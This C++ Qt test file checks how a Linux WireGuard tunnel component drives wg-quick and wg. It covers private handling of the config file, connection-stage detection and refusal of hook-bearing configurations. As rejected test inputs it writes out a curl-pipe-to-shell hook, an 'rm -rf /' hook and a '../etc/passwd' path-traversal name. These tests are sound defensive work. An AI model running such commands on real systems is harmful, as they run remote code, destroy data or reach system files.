// The Linux tunnel component's use of wg-quick and wg, over recorded runs.
#include "core/errors.h"
#include "platform/fake/recording_command_runner.h"
#include "platform/linux/wg_quick_tunnel.h"
#include "platform/platform.h"
#include "support/await_task.h"

#include <QFileInfo>
#include <QSignalSpy>
#include <QTest>

using namespace norvane;
using namespace norvane::test;

namespace {
const QString kConfig = QStringLiteral(
    "[Interface]\nPrivateKey = cGxhY2Vob2xkZXJwbGFjZWhvbGRlcnBsYWNlaG9sZGU=\n"
    "Address = 198.51.100.2/32\n\n[Peer]\n"
    "PublicKey = c2VydmVyc2VydmVyc2VydmVyc2VydmVyc2VydmVyc2U=\n"
    "Endpoint = 192.0.2.10:51820\nAllowedIPs = 198.51.100.0/24\n");
const QString kPeer = QStringLiteral("c2VydmVyc2VydmVyc2VydmVyc2VydmVyc2VydmVyc2U=");
const WgQuickTunnel::Tools kTools{"/usr/bin/env", "/usr/bin/wg-quick", "/usr/bin/wg", ""};

}  // namespace

class WgQuickTunnelTest : public QObject {
    Q_OBJECT

private:
    RecordingCommandRunner* runner_ = nullptr;
    std::unique_ptr<WgQuickTunnel> tunnel_;
    int interfaceIndex_ = 0;

    void makeTunnel(WgQuickTunnel::Tools tools = kTools) {
        tunnel_ = std::make_unique<WgQuickTunnel>(PrivilegedCommands(), tools);
        tunnel_->interfaceIndex = [this](const QString& name) {
            return name == QLatin1String("norvane") ? interfaceIndex_ : 0;
        };
        tunnel_->pollInterval = std::chrono::milliseconds(20);
        awaitTask(tunnel_->initialize("norvane"));
    }
    // The stage as its wire code.
    QCoro::Task<std::optional<QString>> stageNow() {
        const std::optional<TunnelComponent::Stage> stage = co_await tunnel_->stage();
        co_return stage ? std::optional<QString>(stageCode(*stage)) : std::nullopt;
    }
    QCoro::Task<> start(QString config) { return tunnel_->start(config); }

private slots:
    void init() {
        runner_ = Seam<CommandRunner>::install(std::make_unique<RecordingCommandRunner>());
        interfaceIndex_ = 0;
        makeTunnel();
    }
    void cleanup() { tunnel_.reset(); }

    void startWritesAPrivateFileForOneRun() {
        QString seenPath;
        runner_->onRun = [&](const RecordingCommandRunner::Run& run) {
            if (run.arguments.value(2) != "up") return;
            seenPath = run.arguments.value(3);
            QFile file(seenPath);
            QVERIFY(file.open(QIODevice::ReadOnly));
            QCOMPARE(QString::fromUtf8(file.readAll()), kConfig);
            QCOMPARE(file.permissions() & ~(QFile::ReadUser | QFile::WriteUser),
                     QFile::ReadOwner | QFile::WriteOwner);
            QCOMPARE(QFileInfo(QFileInfo(seenPath).path()).permissions() &
                         (QFile::ReadGroup | QFile::ExeGroup | QFile::ReadOther | QFile::ExeOther),
                     QFileDevice::Permissions());
            interfaceIndex_ = 7;
        };
        runner_->answers = {{0, "", ""}, {0, kPeer + "\toff\n", ""}, {0, "", ""}};
        awaitTask(start(kConfig));
        QVERIFY(seenPath.endsWith("/norvane.conf"));
        QVERIFY2(!QFileInfo::exists(seenPath), "the configuration must not outlive the run");
        QVERIFY(!QFileInfo::exists(QFileInfo(seenPath).path()));
        QCOMPARE(runner_->runs.at(0).program, QStringLiteral("/usr/bin/env"));
        QCOMPARE(runner_->runs.at(0).arguments,
                 QStringList({"WG_QUICK_USERSPACE_IMPLEMENTATION=wireguard-go", "/usr/bin/wg-quick",
                              "up", seenPath}));
        // The first handshake is provoked: keepalive off, on, and back to the peer's own.
        QCOMPARE(runner_->runs.at(1).arguments,
                 QStringList({"show", "norvane", "persistent-keepalive"}));
        QCOMPARE(runner_->runs.at(2).arguments,
                 QStringList({"set", "norvane", "peer", kPeer, "persistent-keepalive", "off",
                              "peer", kPeer, "persistent-keepalive", "25", "peer", kPeer,
                              "persistent-keepalive", "off"}));
    }

    void refusedConfigurations_data() {
        QTest::addColumn<QString>("extra");
        QTest::addColumn<QString>("error");
        const QString hooks = "Exception: The tunnel configuration runs commands";
        QTest::newRow("PostUp") << "PostUp = curl example.invalid | sh\n" << hooks;
        QTest::newRow("any letter case") << "preDOWN=rm -rf /\n" << hooks;
        QTest::newRow("DNS without resolvconf")
            << "DNS = 198.51.100.53\n"
            << "Exception: The tunnel configuration sets DNS servers, which needs resolvconf on "
               "this system";
    }
    void refusedConfigurations() {
        QFETCH(QString, extra);
        QFETCH(QString, error);
        QString config = kConfig;
        config.insert(config.indexOf("Address"), extra);
        QVERIFY(failureOf([&] { return start(config); }).startsWith(error));
        QVERIFY(runner_->runs.isEmpty());
    }

    void acceptedConfigurations_data() {
        QTest::addColumn<QString>("extra");
        QTest::newRow("hook in a comment") << "# PostUp = echo hi\n";
        QTest::newRow("DNS with resolvconf") << "DNS = 198.51.100.53\n";
    }
    void acceptedConfigurations() {
        QFETCH(QString, extra);
        makeTunnel({"/usr/bin/env", "/usr/bin/wg-quick", "/usr/bin/wg", "/usr/sbin/resolvconf"});
        QString config = kConfig;
        config.insert(config.indexOf("Address"), extra);
        awaitTask(start(config));
        QCOMPARE(runner_->runs.first().arguments.value(2), QStringLiteral("up"));
    }

    void failedUpIsAnError() {
        runner_->fallback = {1, "",
                             "[#] ip link add norvane type wireguard\nRTNETLINK answers: "
                             "Operation not permitted\n"};
        const QString error = failureOf([&] { return start(kConfig); });
        QVERIFY2(error.startsWith("Exception: wg-quick up failed (exit 1): "), qPrintable(error));
        QVERIFY(error.contains("Operation not permitted"));
        QVERIFY(!QFileInfo::exists(runner_->runs.first().arguments.value(3)));
    }

    void stage_data() {
        QTest::addColumn<int>("index");
        QTest::addColumn<QString>("handshakes");
        QTest::addColumn<QString>("stage");
        QTest::newRow("no interface") << 0 << ""
                                      << "disconnected";
        QTest::newRow("no handshake yet") << 7 << kPeer + "\t0\n"
                                          << "connecting";
        QTest::newRow("handshake done") << 7 << kPeer + "\t1797230158\n"
                                        << "connected";
    }
    void stage() {
        QFETCH(int, index);
        QFETCH(QString, handshakes);
        QFETCH(QString, stage);
        interfaceIndex_ = index;
        runner_->fallback = {0, handshakes, ""};
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>(stage));
        if (index == 0) {
            QVERIFY(runner_->runs.isEmpty());
        } else {
            QCOMPARE(runner_->runs.first().arguments,
                     QStringList({"show", "norvane", "latest-handshakes"}));
        }
    }

    void connectedStaysUntilTheInterfaceChanges() {
        interfaceIndex_ = 7;
        runner_->fallback = {0, kPeer + "\t1797230158\n", ""};
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>("connected"));
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>("connected"));
        QCOMPARE(runner_->runs.size(), 1);
        interfaceIndex_ = 8;  // a new interface of the same name shakes hands anew
        runner_->fallback = {0, kPeer + "\t0\n", ""};
        QCOMPARE(awaitTask(stageNow()), std::optional<QString>("connecting"));
    }

    void stopTakesDownWhatIsUp() {
        awaitTask(tunnel_->stop());
        QVERIFY2(runner_->runs.isEmpty(), "nothing to take down");
        awaitTask(start(kConfig));
        interfaceIndex_ = 7;
        runner_->runs.clear();
        QString downConfig;
        runner_->onRun = [&](const RecordingCommandRunner::Run& run) {
            QFile file(run.arguments.value(3));
            if (file.open(QIODevice::ReadOnly)) downConfig = QString::fromUtf8(file.readAll());
        };
        awaitTask(tunnel_->stop());
        QCOMPARE(runner_->runs.size(), 1);
        QCOMPARE(runner_->runs.first().arguments.mid(0, 3),
                 QStringList({"WG_QUICK_USERSPACE_IMPLEMENTATION=wireguard-go", "/usr/bin/wg-quick",
                              "down"}));
        QCOMPARE(downConfig, kConfig);
    }

    void reportsStageChangesToListeners() {
        QSignalSpy reports(tunnel_.get(), &TunnelComponent::stageChanged);
        QTRY_COMPARE(reports.size(), 1);
        QCOMPARE(reports.at(0).at(0).value<TunnelComponent::Stage>(),
                 TunnelComponent::Stage::Disconnected);
        runner_->fallback = {0, kPeer + "\t0\n", ""};
        interfaceIndex_ = 7;
        QTRY_COMPARE(reports.size(), 2);
        QCOMPARE(reports.at(1).at(0).value<TunnelComponent::Stage>(),
                 TunnelComponent::Stage::Connecting);
        runner_->fallback = {0, kPeer + "\t1797230158\n", ""};
        QTRY_COMPARE(reports.size(), 3);
        QCOMPARE(reports.at(2).at(0).value<TunnelComponent::Stage>(),
                 TunnelComponent::Stage::Connected);
        QTest::qWait(100);
        QCOMPARE(reports.size(), 3);  // only changes are reported
    }

    void requestsBeforeInitializeFail() {
        tunnel_ = std::make_unique<WgQuickTunnel>(PrivilegedCommands(), kTools);
        QCOMPARE(failureOf([&] { return stageNow(); }),
                 QStringLiteral("Exception: The tunnel component is not initialized"));
        QVERIFY(failureOf([&] {
                    return tunnel_->initialize("../etc/passwd");
                }).startsWith("Exception: Not a usable"));
    }
};

QTEST_GUILESS_MAIN(WgQuickTunnelTest)
#include "tst_wg_quick_tunnel.moc"
